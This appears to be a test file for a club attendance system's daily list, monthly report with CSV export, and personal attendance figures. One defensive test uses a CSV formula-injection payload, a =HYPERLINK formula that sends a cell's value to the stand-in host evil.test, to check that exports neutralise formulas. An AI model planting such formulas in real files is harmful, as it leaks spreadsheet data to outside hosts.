/*
 * Exercises the attendance and my_attendance actions through a test app and its database: the
 * daily list, the monthly report with its CSV form, and a person's own figures. One app and one
 * signed-in head coach client are shared by the three blocks. Each block first empties the tables
 * and inserts its own people and check-ins, and its tests rely on exactly those rows, so counts
 * and percentages can be compared literally. Tests that depend on the day fake the clock, which is
 * put back after each test.
 */
import { afterAll, afterEach, beforeAll, describe, expect, test, vi } from 'vitest';
import { saDate } from '../../server/core/dates.js';
import { startApp, type TestApp, type TestClient } from '../helpers/app.js';
import { addCheckin, clientAt, kioskClient, signedIn, weekdaysOf } from '../helpers/attendance.js';
import { createAdmin, createPlayer } from '../helpers/fixtures.js';

let t: TestApp;
let staff: TestClient;

beforeAll(async () => {
  t = await startApp({ env: { TRUSTED_PROXIES: '127.0.0.1' } });
  await t.client().call('categories');
  await createAdmin(t.db, { username: 'reader', role: 'head_coach' });
  staff = await signedIn(t, 'reader');
});
// The optional call keeps a failed start from raising a second error here, since t is then still
// undefined.
afterAll(() => t?.close());
afterEach(() => {
  vi.useRealTimers();
});

/**
 * The default client is read at each call, not at definition, so staff can be assigned later in
 * beforeAll.
 */
const report = (query: Record<string, string | number>, c = staff) => c.call('attendance', { query });

/** Clears people and check-ins; the signed-in reader stays. */
async function emptyTables() {
  await t.db.run('DELETE FROM attendance');
  await t.db.run('DELETE FROM players');
  // Two accounts survive: reader, whose session the shared staff client uses in all three blocks,
  // and ombrix, which no fixture here creates.
  await t.db.run("DELETE FROM admins WHERE username NOT IN ('reader', 'ombrix')");
}

describe('daily list', () => {
  const DAY = '2026-05-12';
  let ids: Record<string, number>;

  beforeAll(async () => {
    await emptyTables();
    const asst = await createAdmin(t.db, { username: 'asst', role: 'assistant_coach' });
    const coach = await createAdmin(t.db, { username: 'zcoach', role: 'coach' });
    const gone = await createAdmin(t.db, { username: 'gone', role: 'super_admin' });
    const anna = await createPlayer(t.db, { full_name: 'Anna', dob: '2014-03-01', gender: 'Female', position: 'GK', jersey_number: 1, photo_path: 'uploads/photos/a.jpg' });
    const ben = await createPlayer(t.db, { full_name: 'Ben', dob: '2000-01-01', gender: null });
    const cara = await createPlayer(t.db, { full_name: 'Cara', dob: '2014-07-07', gender: 'Female', status: 'Suspended' });
    await addCheckin(t.db, { player_id: anna, date: DAY, time: '08:10:00', scanned_by: asst });
    await addCheckin(t.db, { player_id: ben, date: DAY, time: '08:20:00', scanned_by: gone });
    // Cara's only check-in is on the day before DAY, so she is absent on DAY but has a scanner in
    // the previous day's list.
    await addCheckin(t.db, { player_id: cara, date: '2026-05-11', scanned_by: coach });
    await addCheckin(t.db, { admin_id: asst, date: DAY, time: '09:00:00', method: 'face' });
    await addCheckin(t.db, { admin_id: coach, date: DAY, time: '07:00:00', method: 'qr' });
    await addCheckin(t.db, { admin_id: gone, date: DAY, time: '06:00:00', method: 'qr' });
    // This has to come after the inserts, so that check-ins pointing at a deleted account exist:
    // Ben's, which it scanned, and its own at 06:00. The list keeps Ben's with a bare scanner id
    // and drops the other.
    await t.db.run('DELETE FROM admins WHERE id = ?', [gone]);
    ids = { asst, coach, gone, anna, ben, cara };
  });

  // The defaults describe an absent adult without a scanner. Because extra is spread last, a test
  // names only the fields that differ.
  const playerRow = (id: number, name: string, extra: object) => ({
    id,
    name,
    position: '',
    jersey: '',
    age_category: { code: 'senior_men', label: 'Senior Men' },
    present: false,
    checkin_time: null,
    photo_path: '',
    scanned_by: null,
    scanned_by_name: '',
    scanned_by_role: '',
    type: 'player',
    ...extra,
  });
  // Staff appear only when they checked in, so present is fixed to true. The fields admin_role and
  // method exist on staff rows alone; toEqual would fail if a player row carried them.
  const staffRow = (id: number, name: string, time: string, role: string, method: string) => ({
    id,
    name,
    position: '',
    jersey: '',
    age_category: { code: 'admin', label: 'Admin' },
    present: true,
    checkin_time: time,
    photo_path: '',
    scanned_by: null,
    scanned_by_name: '',
    scanned_by_role: '',
    type: 'admin',
    admin_role: role,
    method,
  });

  // Three players and two staff give a total of 5; Anna, Ben and both staff are the 4 present,
  // which leaves Cara. zcoach at 07:00 stands before asst at 09:00, an order that sorting by name
  // would reverse.
  test('every player by name, present or not, then the staff of the day by time', async () => {
    const r = await report({ date: DAY });
    const u13 = { code: 'u13', label: 'U13' };
    expect(r.json).toEqual({
      success: true,
      data: {
        attendance: [
          playerRow(ids.anna, 'Anna', {
            position: 'GK',
            jersey: '1',
            age_category: u13,
            present: true,
            checkin_time: '08:10:00',
            photo_path: 'uploads/photos/a.jpg',
            scanned_by: ids.asst,
            scanned_by_name: 'asst',
            scanned_by_role: 'Asst Coach',
          }),
          // The scanner's account was deleted: the id stays, the name and role go.
          playerRow(ids.ben, 'Ben', { present: true, checkin_time: '08:20:00', scanned_by: ids.gone }),
          playerRow(ids.cara, 'Cara', { age_category: u13 }),
          staffRow(ids.coach, 'zcoach', '07:00:00', 'coach', 'qr'),
          staffRow(ids.asst, 'asst', '09:00:00', 'assistant_coach', 'face'),
        ],
        date: DAY,
        total: 5,
        present: 4,
        absent: 1,
      },
      message: null,
    });
    const previous = await report({ date: '2026-05-11' });
    // The players come first and by name, so index 2 is Cara. The role coach has no label of its
    // own, unlike assistant_coach, which is shown as Asst Coach.
    expect(previous.json.data.attendance[2]).toMatchObject({ name: 'Cara', scanned_by_name: 'zcoach', scanned_by_role: 'coach' });
  });

  // The last three values are names that a plain object inherits. A label lookup that read them
  // off an ordinary object would find a function or an object there and not fall back to the
  // stored code.
  test.each(['coach', 'constructor', 'toString', '__proto__'])('a scanner role without a label, %j, shows its stored code', async (role) => {
    await t.db.run('UPDATE admins SET role = ? WHERE id = ?', [role, ids.coach]);
    try {
      const row = (await report({ date: '2026-05-11' })).json.data.attendance[2];
      expect(row).toMatchObject({ name: 'Cara', scanned_by_name: 'zcoach', scanned_by_role: role });
    } finally {
      // The role is put back even when the assertion fails, because the following tests share this
      // account.
      await t.db.run("UPDATE admins SET role = 'coach' WHERE id = ?", [ids.coach]);
    }
  });

  // Each row holds the query, the expected names and the total, present and absent counts. Filters
  // narrow the players only, and the counts follow the narrowed list: status absent leaves Cara
  // and the two staff, so 3 in total, 2 present and 1 absent. An unknown status or an empty
  // category filters nothing.
  test.each([
    [{ status: 'present' }, ['Anna', 'Ben', 'zcoach', 'asst'], [4, 4, 0]],
    [{ status: 'absent' }, ['Cara', 'zcoach', 'asst'], [3, 2, 1]],
    [{ status: 'other' }, ['Anna', 'Ben', 'Cara', 'zcoach', 'asst'], [5, 4, 1]],
    [{ category: 'u13' }, ['Anna', 'Cara', 'zcoach', 'asst'], [4, 3, 1]],
    [{ 'category[]': 'senior_men' }, ['Ben', 'zcoach', 'asst'], [3, 3, 0]],
    [{ category: '' }, ['Anna', 'Ben', 'Cara', 'zcoach', 'asst'], [5, 4, 1]],
    [{ category: 'u13', status: 'absent' }, ['Cara', 'zcoach', 'asst'], [3, 2, 1]],
  ])('filters %j', async (filters, names, [total, present, absent]) => {
    const r = await report({ date: DAY, ...filters });
    expect(r.json.data.attendance.map((row: any) => row.name)).toEqual(names);
    expect([r.json.data.total, r.json.data.present, r.json.data.absent]).toEqual([total, present, absent]);
  });

  // The path is written out because a query object can hold the key category[] only once. u13
  // brings Anna and Cara, senior_men brings Ben, and with the two staff that makes 5; the empty
  // third value changes nothing.
  test('several category[] values', async () => {
    const r = await staff.call(null, { path: `/api.php?action=attendance&date=${DAY}&category[]=u13&category[]=senior_men&category[]=` });
    expect(r.json.data.total).toBe(5);
  });

  // The date comes back exactly as sent, even for 30 February or an empty string. The three
  // players are still listed, so the result is a full list of absences and not an error.
  test.each(['2026-05-13', '2026-02-30', 'not a date', ''])('date %j matches no check-in: all absent, no staff', async (date) => {
    const r = await report({ date });
    expect(r.json.data).toMatchObject({ date, total: 3, present: 0, absent: 3 });
  });

  test('needs a staff session; a kiosk session is not one', async () => {
    for (const c of [clientAt(t), await kioskClient(t)]) {
      expect((await report({ date: DAY }, c)).json).toEqual({ success: false, data: null, message: 'Authentication required' });
      // Without a date the request is for the monthly report, which must ask for the session just
      // as the daily list does.
      expect((await report({}, c)).json.message).toBe('Authentication required');
    }
  });
});

describe('monthly report and CSV', () => {
  let ids: Record<string, number>;

  beforeAll(async () => {
    await emptyTables();
    const may = weekdaysOf(2026, 5);
    const march = weekdaysOf(2026, 3);
    // The expected rates below are worked out from these two totals, so a wrong weekday count
    // fails here first and not later as a puzzling percentage.
    expect([may.length, march.length]).toEqual([21, 22]);
    const zed = await createPlayer(t.db, { full_name: 'Zed "Ace" Jones', dob: '2015-01-01', gender: 'Male', position: 'CM', jersey_number: 8 });
    const mbali = await createPlayer(t.db, { full_name: 'Dlamini, Mbali', dob: '2005-06-06', gender: 'Female' });
    const sipho = await createPlayer(t.db, { full_name: 'Sipho', dob: '2013-01-01', status: 'Suspended' });
    for (const day of may.slice(0, 20)) await addCheckin(t.db, { player_id: zed, date: day });
    // Three Saturdays on top of 20 weekdays give Zed 23 check-ins in a month of 21 training days.
    for (const day of ['2026-05-02', '2026-05-09', '2026-05-16']) await addCheckin(t.db, { player_id: zed, date: day });
    for (const day of march.slice(0, 11)) await addCheckin(t.db, { player_id: zed, date: day });
    await addCheckin(t.db, { player_id: mbali, date: march[3] });
    // This is one day past the end of March, so it must not raise Mbali's March count above 1.
    await addCheckin(t.db, { player_id: mbali, date: '2026-04-01' });
    const amy = await createAdmin(t.db, { username: 'amy', role: 'coach' });
    const bob = await createAdmin(t.db, { username: 'bob', role: 'head_coach' });
    const old = await createAdmin(t.db, { username: 'old', role: 'coach' });
    for (const [admin_id, date] of [[bob, march[0]], [amy, march[0]], [amy, march[1]], [old, march[2]]] as const) await addCheckin(t.db, { admin_id, date });
    await t.db.run('DELETE FROM admins WHERE id = ?', [old]);
    ids = { zed, mbali, sipho, amy, bob };
  });

  // Here missed is 21 - 23 = -2, and 23 / 21 is 109.5 per cent, rounded to 110. Neither figure is
  // clamped.
  test('May 2026: weekend check-ins count, so missed goes below zero and the rate above 100', async () => {
    const r = await report({ month: '05', year: '2026' });
    expect(r.json.data.report.find((row: any) => row.id === ids.zed)).toEqual({
      id: ids.zed,
      name: 'Zed "Ace" Jones',
      position: 'CM',
      jersey: '8',
      age_category: { code: 'u13', label: 'U13' },
      attended: 23,
      missed: -2,
      total: 21,
      percentage: 110,
    });
  });

  // Mbali's 1 day of 22 is 4.5 per cent, shown as 5. The check-in of the deleted account old still
  // counts in admin_checkins, so that is 4 while the rows of admin_report add up to 3. The month
  // is returned as sent, '3' and not '03'.
  test('March 2026: every player whatever his status, by name; staff counts keep deleted accounts', async () => {
    const r = await report({ month: '3', year: '2026' });
    expect(r.json.success).toBe(true);
    const { report: rows, ...rest } = r.json.data;
    expect(rows.map((row: any) => [row.name, row.attended, row.missed, row.percentage])).toEqual([
      ['Dlamini, Mbali', 1, 21, 5],
      ['Sipho', 0, 22, 0],
      ['Zed "Ace" Jones', 11, 11, 50],
    ]);
    expect(rest).toEqual({
      month: '3',
      year: '2026',
      training_days: 22,
      admin_checkins: 4,
      admin_report: [
        { id: ids.amy, username: 'amy', role: 'coach', attended: 2 },
        { id: ids.bob, username: 'bob', role: 'head_coach', attended: 1 },
      ],
    });
  });

  test('a bare GET is the current month; an empty month without a date is the daily list of today', async () => {
    const today = saDate();
    const bare = await report({});
    expect([bare.json.data.month, bare.json.data.year]).toEqual([today.slice(5, 7), today.slice(0, 4)]);
    // An empty month is not treated like a missing one: it leads to the daily list, where the
    // total of 3 is the three players without any staff.
    const empty = await report({ month: '' });
    expect(empty.json.data).toMatchObject({ date: today, total: 3 });
  });

  // A field with a space, a comma or a quote is put in quotes and its inner quotes are doubled,
  // while plain ones such as Sipho stay bare. The order is by name, as in the JSON report.
  test('the CSV of March 2026, byte for byte', async () => {
    const r = await report({ month: '03', year: '2026', export: 'csv' });
    expect(r.status).toBe(200);
    expect(r.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(r.headers['content-disposition']).toBe('attachment; filename="attendance_2026_03.csv"');
    expect(r.raw.toString('utf8')).toBe(
      '"Player ID","Full Name","Age Category","Days Attended","Total Training Days","Attendance %"\n' +
        `${ids.mbali},"Dlamini, Mbali","Senior Girls",1,22,5%\n` +
        `${ids.sipho},Sipho,U15,0,22,0%\n` +
        `${ids.zed},"Zed ""Ace"" Jones",U13,11,22,50%\n`,
    );
    // These three bytes are the UTF-8 byte order mark; the file must begin directly with the
    // header line.
    expect(r.raw.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(false);
  });

  // The March date has no effect on the export, so the file name carries the current month.
  test('CSV wins over date; without month and year it is the current month', async () => {
    const today = saDate();
    const r = await report({ date: '2026-03-02', export: 'csv' });
    expect(r.headers['content-disposition']).toBe(`attachment; filename="attendance_${today.slice(0, 4)}_${today.slice(5, 7)}.csv"`);
  });

  // The cases cover months out of range, too many digits, a short year and trailing text. The last
  // row brings export itself, because an empty month without it can select the daily list.
  test.each([
    { month: '13', year: '2026' },
    { month: '0', year: '2026' },
    { month: '003', year: '2026' },
    { month: '3', year: '26' },
    { month: '3', year: '2026x' },
    { month: '../../x', year: '2026' },
    { month: '', year: '2026', export: 'csv' },
  ])('month and year %j take the invalid-date failure, as report and as CSV', async (query) => {
    for (const q of [query, { ...query, export: 'csv' }] as Record<string, string>[]) {
      const r = await report(q);
      // The failure is JSON even when CSV was asked for, so month and year have to be checked
      // before any CSV header goes out.
      expect(r.headers['content-type']).toBe('application/json; charset=utf-8');
      expect(r.json).toEqual({ success: false, data: null, message: 'Invalid month or year' });
    }
  });

  // A leading = or @ gets an apostrophe in front, and the usual quoting is applied after that. The
  // two players stay in the table, so this test must run after the exact CSV comparison, which
  // would otherwise find two extra rows.
  test('a name a spreadsheet would run as a formula is written as text', async () => {
    const evil = await createPlayer(t.db, { full_name: '=HYPERLINK("http://evil.test/?d="&A1,"Open")', dob: '2015-01-01' });
    const at = await createPlayer(t.db, { full_name: '@SUM(1+1)', dob: '2015-01-01' });
    const lines = (await report({ month: '03', year: '2026', export: 'csv' })).raw.toString('utf8').split('\n');
    expect(lines).toContain(`${evil},"'=HYPERLINK(""http://evil.test/?d=""&A1,""Open"")",U13,0,22,0%`);
    expect(lines).toContain(`${at},'@SUM(1+1),U13,0,22,0%`);
  });
});

describe('my_attendance', () => {
  let playerId: number;
  let player: TestClient;
  let coachId: number;

  beforeAll(async () => {
    await emptyTables();
    playerId = await createPlayer(t.db, { full_name: 'Nomsa Player', password: 'playerpass' });
    player = await signedIn(t, 'Nomsa Player', 'playerpass');
    coachId = (await t.db.one("SELECT id FROM admins WHERE username = 'reader'"))!.id;
  });

  const mine = (c: TestClient, query: Record<string, string | number> = {}) => c.call('my_attendance', { query });
  // Only Date is faked. Timers stay real, so requests and database calls can still finish while
  // the clock stands still.
  const at = (iso: string) => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(new Date(iso));
  };

  test('who may ask', async () => {
    const other = await createPlayer(t.db, { full_name: 'Other' });
    // The third element is the expected message, and null stands for success. Everyone may read
    // only their own figures: staff are refused a player's id too, and leaving out the id means
    // oneself. Without a session, sending a player_id does not help.
    const cases: [TestClient, Record<string, string | number>, string | null][] = [
      [clientAt(t), {}, 'User ID required'],
      [clientAt(t), { player_id: playerId }, 'User ID required'],
      [player, { player_id: other }, 'Permission denied'],
      [player, { admin_id: coachId }, 'Permission denied'],
      [staff, { player_id: playerId }, 'Permission denied'],
      [staff, { admin_id: coachId + 1 }, 'Permission denied'],
      [player, { player_id: playerId }, null],
      [player, {}, null],
      [staff, { admin_id: coachId }, null],
      [staff, {}, null],
    ];
    for (const [c, query, message] of cases) {
      const r = await mine(c, query);
      // The query is compared along with the result so that a failure shows which case it belongs
      // to.
      expect({ query, message: r.json.message, success: r.json.success }).toEqual({ query, message, success: message === null });
    }
  });

  // Before Monday's check-in the streak is 0, even after a full week. Afterwards it is Monday plus
  // the five weekdays before, 6, with the weekend skipped. From 1 to 15 June there are 11
  // weekdays, and 6 / 11 is 54.5 per cent, shown as 55.
  test('streak on a Monday: 0 before the check-in, 6 after it with every weekday of last week', async () => {
    for (const day of ['2026-06-08', '2026-06-09', '2026-06-10', '2026-06-11', '2026-06-12']) await addCheckin(t.db, { player_id: playerId, date: day });
    at('2026-06-15T06:00:00Z');
    expect((await mine(player)).json.data.current_streak).toBe(0);
    await addCheckin(t.db, { player_id: playerId, date: '2026-06-15', time: '08:00:00' });
    const r = await mine(player);
    expect(r.json.data).toMatchObject({ total_checkins: 6, month_checkins: 6, month_training_days: 11, attendance_pct: 55, current_streak: 6 });
    expect(r.json.data.recent.slice(0, 2)).toEqual([
      { checkin_date: '2026-06-15', checkin_time: '08:00:00', method: 'manual', day_name: 'Mon' },
      { checkin_date: '2026-06-12', checkin_time: '08:00:00', method: 'manual', day_name: 'Fri' },
    ]);
  });

  // All three rows exist from the start, yet on 1 August only one is counted, so later dates are
  // left out. With 0 training days the rate is 0 and nothing is divided by zero; on Monday the 3rd
  // it is 3 / 1, or 300.
  test('month start: Saturday 1 August has no training days; weekend check-ins can pass 100', async () => {
    for (const day of ['2026-08-01', '2026-08-02', '2026-08-03']) await addCheckin(t.db, { player_id: playerId, date: day });
    at('2026-08-01T10:00:00Z');
    expect((await mine(player)).json.data).toMatchObject({ month_checkins: 1, month_training_days: 0, attendance_pct: 0 });
    at('2026-08-03T10:00:00Z');
    expect((await mine(player)).json.data).toMatchObject({ month_checkins: 3, month_training_days: 1, attendance_pct: 300 });
  });

  // September 2026 has 22 weekdays, so the 20 latest run from index 21 back to index 2. Index 21
  // is odd, hence the method face. The streak covers all 22 and stops there, since this account
  // has no check-in in August.
  test('recent: the 20 latest, newest first; staff rows keep their method', async () => {
    const days = weekdaysOf(2026, 9).slice(0, 22);
    for (const [i, day] of days.entries()) await addCheckin(t.db, { admin_id: coachId, date: day, method: i % 2 ? 'face' : 'qr' });
    at('2026-09-30T15:00:00Z');
    const r = await mine(staff);
    expect(r.json.data.total_checkins).toBe(22);
    expect(r.json.data.recent).toHaveLength(20);
    expect(r.json.data.recent[0]).toEqual({ checkin_date: days[21], checkin_time: '08:00:00', method: 'face', day_name: 'Wed' });
    expect(r.json.data.recent.at(-1).checkin_date).toBe(days[2]);
    expect(r.json.data.current_streak).toBe(22);
  });
});
